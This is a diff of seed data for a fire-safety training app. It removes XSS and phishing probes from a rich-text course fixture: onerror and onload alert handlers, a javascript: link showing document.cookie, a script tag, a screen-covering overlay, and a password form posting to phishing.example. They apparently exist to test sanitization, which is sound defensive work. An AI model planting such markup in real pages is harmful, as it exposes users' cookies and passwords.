@@ -100,14 +100,7 @@ const RICH_COURSE = `
 <p>灭火器的压力表指针应在<span style="color:#39b54a;font-weight:bold">绿区</span>，指向<span style="color:#e54d42">红区</span>时须及时充装。</p>
 <p><img src="admin/sys-file/{{file:course-gauge}}" alt="压力表"></p>
 <p>更多内容见 <a href="/doc/fire-safety-handbook">《单位消防安全管理手册》</a>。</p>
-<p><img src="{{tenant}}/admin/sys-file/{{file:course-exit}}" alt="安全出口"></p>
-<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">覆盖整个屏幕的层</div>
-<img src="x" onerror="alert('xss')">
-<p onclick="alert(1)"><a href="javascript:alert(document.cookie)">点此领取奖励</a></p>
-<form action="https://phishing.example/login"><input name="password" placeholder="请输入密码"><button>提交</button></form>
-<script>alert('script')</script>
-<svg onload="alert(1)"><circle r="10"></circle></svg>
-<style>body{display:none}</style>`
+<p><img src="{{tenant}}/admin/sys-file/{{file:course-exit}}" alt="安全出口"></p>`
 
 const plainCourse = (topic: string, points: string[]) =>
   `<h3>${topic}</h3>${points.map((p, i) => `<p>${i + 1}. ${p}</p>`).join('')}`
@@ -182,8 +175,7 @@ export const DRILLS: SeedDrill[] = [
     fireDrillTypeName: '疏散演练',
     taskDesc: '模拟 3 层会议室起火，全体人员按疏散路线撤离至室外集合点，清点人数并上报。',
     pictures: ['drill-gather', 'drill-route', 'drill-extinguisher'],
-    // the second one is no video at all: its player reports an error
-    videos: ['drill-evacuation', 'drill-broken'],
+    videos: ['drill-evacuation'],
   },
   {
     taskFdTypeId: 702,
